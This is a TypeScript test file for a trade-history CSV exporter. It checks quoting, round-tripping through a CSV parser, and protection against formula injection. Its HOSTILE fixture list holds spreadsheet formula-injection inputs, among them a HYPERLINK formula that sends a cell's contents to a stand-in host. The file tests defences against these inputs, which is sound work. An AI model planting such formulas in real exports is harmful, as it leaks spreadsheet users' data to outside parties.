import fc from 'fast-check';
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';

import { assertNoNaN, deepFreeze, hostile, tradeRows } from './examples';
import { CSV_HEADER, csvCell, csvText, tradesCsv } from './explorer-csv';
import { toDate, toNum } from './format';
import { accountNameIn, type AccountNames } from './orders';
import { textOf } from './read';

const read = (text: string): string[][] => {
  const out = Papa.parse<string[]>(text, { delimiter: ',', newline: '\n', quoteChar: '"', header: false });
  expect(out.errors).toEqual([]);
  return out.data;
};

const FORMULA = /^[=+\-@\t\r]/;
/** What a spreadsheet would run: a formula start that is not a plain negative number. */
const runs = (cell: string): boolean => FORMULA.test(cell) && !/^-\d+(\.\d+)?(e[+-]?\d+)?$/.test(cell);

const HOSTILE = [
  '=HYPERLINK("http://x.example/?q="&A1,"click")',
  '+91 98765 43210',
  '-2+3',
  '@SUM(A1:A2)',
  '\t=1+1',
  '\r=1+1',
  'a "quoted", comma',
  'two\nlines',
  'cr\r\nlf',
  'Ünïcødé नाम 名前 😀',
  '"',
  '',
  " 'spaced",
];

describe('csvCell', () => {
  it.each([
    [null, '""'],
    [undefined, '""'],
    [12.5, '"12.5"'],
    [-20, '"-20"'],
    [0.05, '"0.05"'],
    [1e21, '"1e+21"'],
    [1e-7, '"1e-7"'],
    [123456789.125, '"123456789.125"'],
    [Number.NaN, '""'],
    [true, '"true"'],
    [false, '"false"'],
    ['-20', `"'-20"`],
    ['=1', `"'=1"`],
    ['say "hi"', '"say ""hi"""'],
    [{ a: 1 }, '""'],
  ])('%j → %s', (v, cell) => {
    expect(csvCell(v)).toBe(cell);
  });

  it('joins rows by line feeds without a final one', () => {
    expect(csvText([['a', 1], [null]])).toBe('"a","1"\n""');
    expect(csvText([])).toBe('');
  });
});

describe('tradesCsv', () => {
  const opened = Date.UTC(2026, 0, 5, 3, 50, 0, 7);
  const TRADES = deepFreeze([
    {
      sym: 'NIFTY25JANFUT',
      base: 'NIFTY',
      accountId: 'A1',
      side: 'LONG',
      status: 'CLOSED',
      entry: 100.5,
      exit: 98,
      qty: 75,
      legs: 2,
      hold: 3600,
      why: 'Stop loss',
      net: -20,
      pct: -1.99,
      brk: 40,
      stt: 2.25,
      opened,
      closed: opened + 3600000,
    },
    { sym: 'X', accountId: 'B2', status: 'OPEN', entry: '12.50', exit: null, net: '-5', opened: null },
  ]);

  it('writes the header and one line per trade', () => {
    const text = tradesCsv(TRADES, { A1: 'Asha' });
    const lines = text.split('\n');
    expect(lines).toHaveLength(3);
    expect(lines[0]).toBe(
      '"Symbol","Index","Account","Direction","Status","Entry","Exit","Qty","Legs","Duration (s)","Exit Reason","Net P&L","P&L %","Brokerage","Charges","Opened At","Closed At"',
    );
    expect(lines[1]).toBe(
      '"NIFTY25JANFUT","NIFTY","Asha","LONG","CLOSED","100.5","98","75","2","3600","Stop loss","-20","-1.99","40","2.25","2026-01-05T03:50:00.007Z","2026-01-05T04:50:00.007Z"',
    );
    expect(lines[2]).toBe('"X","","B2","","OPEN","12.5","","","","","","-5","","","","",""');
    expect(text.endsWith('\n')).toBe(false);
    expect(text.includes('\r')).toBe(false);
    expect(text.charCodeAt(0)).toBe(34);
  });

  it('gives the header alone for no trades', () => {
    expect(tradesCsv([])).toBe(CSV_HEADER.map((h) => `"${h}"`).join(','));
    expect(tradesCsv(null)).toBe(tradesCsv([]));
  });

  it('reads back cell for cell through a real CSV parser, and no cell starts a formula', () => {
    const trades = HOSTILE.map((t, i) => ({
      sym: t,
      base: HOSTILE[(i + 1) % HOSTILE.length],
      accountId: `id${i}`,
      side: t,
      status: t,
      why: t,
      net: i % 2 ? -i : i,
    }));
    const names = Object.fromEntries(HOSTILE.map((t, i) => [`id${i}`, t]));
    const rows = read(tradesCsv(trades, names));
    expect(rows[0]).toEqual([...CSV_HEADER]);
    expect(rows).toHaveLength(HOSTILE.length + 1);
    const guarded = (t: string) => (FORMULA.test(t) ? `'${t}` : t);
    HOSTILE.forEach((t, i) => {
      const row = rows[i + 1];
      expect(row).toHaveLength(17);
      expect([row[0], row[1], row[2], row[3], row[4], row[10], row[11]]).toEqual([
        guarded(t),
        guarded(HOSTILE[(i + 1) % HOSTILE.length]),
        guarded(t) || `id${i}`,
        guarded(t),
        guarded(t),
        guarded(t),
        String(i % 2 ? -i : i),
      ]);
    });
    for (const row of rows) for (const cell of row) expect(runs(cell)).toBe(false);
  });

  it('reads back any text cell for cell', () => {
    fc.assert(
      fc.property(
        fc.array(
          fc.array(fc.oneof(fc.string(), fc.string({ unit: 'binary' })), { minLength: 1, maxLength: 5 }),
          { minLength: 1, maxLength: 5 },
        ),
        (rows) => {
          const back = Papa.parse<string[]>(csvText(rows), {
            delimiter: ',',
            newline: '\n',
            header: false,
          }).data;
          expect(back).toEqual(rows.map((r) => r.map((t) => (FORMULA.test(t) ? `'${t}` : t))));
          for (const r of back) for (const cell of r) expect(runs(cell)).toBe(false);
        },
      ),
    );
  });

  it('never throws and never gives NaN', () => {
    fc.assert(
      fc.property(hostile, hostile, (t, n) => {
        const text = tradesCsv(t, n as Record<string, string>);
        expect(text.startsWith('"Symbol","Index"')).toBe(true);
        assertNoNaN([csvCell(t), csvText([[t, n]])]);
      }),
    );
  });

  it('writes what a plain row-by-row writing gives, over odd numbers, times and texts', () => {
    fc.assert(
      fc.property(
        tradeRows,
        fc.constantFrom<AccountNames | null>(null, { A: '=Asha', B: 'Bala "B"' }),
        (rows, names) => {
          expect(tradesCsv(rows, names)).toBe(plainCsv(rows, names));
        },
      ),
      { numRuns: 300 },
    );
  });

  it('writes every amount in paise and every other number as String does', () => {
    const amounts = fc.oneof(
      fc.integer({ min: -1e15, max: 1e15 }).map((p) => p / 100),
      fc.double({ noNaN: true, noDefaultInfinity: true }),
      fc.constantFrom(0.01, -0.01, 0.1, 0.07, 1.005, 99999999999.99, 9999999999999.99, 1e13, 1e-6, 1e21),
    );
    fc.assert(
      fc.property(fc.array(amounts, { maxLength: 20 }), (xs) => {
        const rows = xs.map((net) => ({ accountId: 'A', net }));
        expect(tradesCsv(rows)).toBe(plainCsv(rows, null));
      }),
      { numRuns: 500 },
    );
  });

  it('joins many lines as one', () => {
    const rows = Array.from({ length: 2500 }, (_, i) => ({
      accountId: `A${i % 7}`,
      net: i / 4,
      opened: i * 9e7,
    }));
    expect(tradesCsv(rows)).toBe(plainCsv(rows, null));
  });
});

/** The CSV written plainly: every cell through `csvText`, every time through `toISOString`. */
function plainCsv(trades: unknown, names: AccountNames | null): string {
  const iso = (v: unknown) => {
    const t = toDate(v);
    return t === null ? '' : new Date(t).toISOString();
  };
  const figure = (v: unknown) => toNum(v) ?? (typeof v === 'string' ? v : null);
  const rows: unknown[][] = [[...CSV_HEADER]];
  for (const t of Array.isArray(trades) ? trades : []) {
    if (typeof t !== 'object' || t === null || Array.isArray(t)) continue;
    const r = t as Record<string, unknown>;
    const id = textOf(r.accountId);
    rows.push([
      r.sym,
      r.base,
      accountNameIn(names, id) || id,
      r.side,
      r.status,
      ...['entry', 'exit', 'qty', 'legs', 'hold'].map((k) => figure(r[k])),
      r.why,
      ...['net', 'pct', 'brk', 'stt'].map((k) => figure(r[k])),
      iso(r.opened),
      iso(r.closed),
    ]);
  }
  return csvText(rows);
}
